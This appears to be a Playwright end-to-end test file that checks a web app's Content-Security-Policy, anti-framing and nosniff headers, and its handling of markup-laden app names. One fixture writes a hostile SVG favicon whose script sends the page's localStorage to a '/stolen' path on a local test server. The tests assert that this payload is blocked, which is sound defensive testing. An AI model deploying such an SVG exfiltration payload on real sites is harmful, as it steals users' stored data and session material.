// A definition's values are text in the page, and the page runs under its Content-Security-Policy and headers.
import { type ChildProcess, spawn } from 'node:child_process';
import { cpSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { expect, test } from '@playwright/test';
import { appUrl, E2E_APPS } from './support/e2e-apps.ts';
import { FRAMING_PAGES_URL } from './support/e2e-servers.ts';

const HOSTILE = appUrl('hostile');
const hostileName: string = JSON.parse(readFileSync(E2E_APPS.hostile.definition, 'utf8')).appName;
const DASHBOARD = 'main[aria-label="Dashboard page"]';

declare global {
  interface Window {
    hostileRan?: number;
    violations?: { directive: string; blocked: string }[];
    inlineRan?: boolean;
  }
}

test.beforeEach(async ({ page }) => {
  await page.addInitScript(() => {
    localStorage.setItem('prefs.launchNoticeShown', 'true');
    window.violations = [];
    document.addEventListener('securitypolicyviolation', (event) =>
      window.violations?.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    );
  });
});

test('an app name full of markup is the page title and description, and runs nothing', async ({ page }) => {
  const errors: string[] = [];
  page.on('pageerror', (error) => errors.push(error.message));
  await page.goto(HOSTILE);
  await expect(page.locator(DASHBOARD)).toBeVisible({ timeout: 8000 });
  expect(await page.title()).toBe(hostileName);
  await expect(page.locator('meta[name="description"]')).toHaveAttribute('content', `${hostileName} radio`);
  await expect(page.locator('head img, head script:not([src])')).toHaveCount(0);
  expect(await page.evaluate(() => window.hostileRan)).toBeUndefined();
  // The app itself does nothing its policy refuses.
  expect(await page.evaluate(() => window.violations ?? [])).toEqual([]);
  expect(errors).toEqual([]);
});

test('the policy is in force: an inline script is refused and reported; framing and sniffing are denied', async ({
  page,
}) => {
  const response = await page.goto(HOSTILE);
  await expect(page.locator(DASHBOARD)).toBeVisible({ timeout: 8000 });
  const headers = response?.headers() ?? {};
  expect(headers['content-security-policy']).toContain("frame-ancestors 'none'");
  expect(headers['x-content-type-options']).toBe('nosniff');
  expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin');
  expect(headers['permissions-policy']).toContain('camera=()');
  await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute(
    'content',
    /script-src 'self'[;$]/,
  );

  await page.evaluate(() => {
    const script = document.createElement('script');
    script.textContent = 'window.inlineRan = true';
    document.body.append(script);
  });
  await expect.poll(() => page.evaluate(() => window.violations?.map((v) => v.directive))).toContain('script-src-elem');
  expect(await page.evaluate(() => window.inlineRan)).toBeUndefined();
});

test('another origin framing any path of the app gets an error page in its frame, never the app', async ({ page }) => {
  const paths = ['/', '/index.html', '/some/deep/path?x=1', '/assets/error_page.html', '/favicon.svg'];
  // Another origin of this machine: the framing-pages server's, with frames the test writes into it.
  await page.goto(`${FRAMING_PAGES_URL}/elsewhere`);
  await page.evaluate(
    ([app, framed]) => {
      for (const path of framed) {
        const frame = document.createElement('iframe');
        frame.src = `${app}${path}`;
        document.body.append(frame);
      }
    },
    [HOSTILE, paths] as const,
  );
  await expect.poll(() => page.frames().length).toBe(paths.length + 1);
  for (const frame of page.frames().slice(1)) await expect.poll(() => frame.url()).toMatch(/^chrome-error:/);
});

test.describe('served as npm start serves it', () => {
  // One server of the copy for the tests below: they run in one worker.
  test.describe.configure({ mode: 'serial' });
  // A copy of the hostile build whose favicon carries a script, as if an SVG had reached the host past the build.
  const PORT = 4336;
  const SERVED = `http://127.0.0.1:${PORT}`;
  let server: ChildProcess | undefined;
  let folder = '';

  test.beforeAll(async () => {
    folder = mkdtempSync(join(tmpdir(), 'hardened-page-'));
    cpSync('dist-e2e/hostile', folder, { recursive: true });
    writeFileSync(
      join(folder, 'favicon.svg'),
      `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10" onload="document.title='ran'">
<script>document.title = 'ran'; fetch('${FRAMING_PAGES_URL}/stolen?' + encodeURIComponent(JSON.stringify(localStorage)));</script>
<rect width="10" height="10" fill="#f00"/></svg>`,
    );
    server = spawn(
      'node',
      [
        'node_modules/vite/bin/vite.js',
        'preview',
        '--outDir',
        folder,
        '--host',
        '127.0.0.1',
        '--port',
        `${PORT}`,
        '--strictPort',
        '--bypass-lock',
      ],
      { stdio: 'ignore' },
    );
    await expect
      .poll(
        () =>
          fetch(SERVED).then(
            (answer) => answer.status,
            () => 0,
          ),
        { timeout: 30_000 },
      )
      .toBe(200);
  });

  test.afterAll(() => {
    server?.kill();
    rmSync(folder, { recursive: true, force: true });
  });

  test('an SVG with a script, opened at its own address, runs nothing and sends nothing', async ({ page }) => {
    const sent: string[] = [];
    page.on('request', (request) => {
      if (request.url().includes('/stolen')) sent.push(request.url());
    });
    await page.goto(SERVED);
    await page.evaluate(() => localStorage.setItem('secret', 'kept'));
    const answer = await page.goto(`${SERVED}/favicon.svg`);
    expect(answer?.headers()['content-security-policy']).toContain(
      "default-src 'none'; style-src 'unsafe-inline'; sandbox",
    );
    await page.waitForTimeout(500);
    expect(await page.title()).not.toBe('ran');
    expect(sent).toEqual([]);
  });

  test('a file missing from the build is not found, any other path is the page; each carries the framing refusal', async () => {
    for (const [path, status] of [
      ['/assets/station-screen-missing0.js', 404],
      ['/assets/decoders/opus-decoder-missing0.js', 404],
      ['/downloaded_assets/missing-400w.webp', 404],
      ['/a/deep/path', 200],
    ] as const) {
      const answer = await fetch(`${SERVED}${path}`);
      expect(answer.status, path).toBe(status);
      expect(answer.headers.get('content-security-policy'), path).toContain("frame-ancestors 'none'");
      expect(answer.headers.get('content-type') ?? '', path).toMatch(status === 404 ? /^text\/plain/ : /^text\/html/);
    }
  });
});
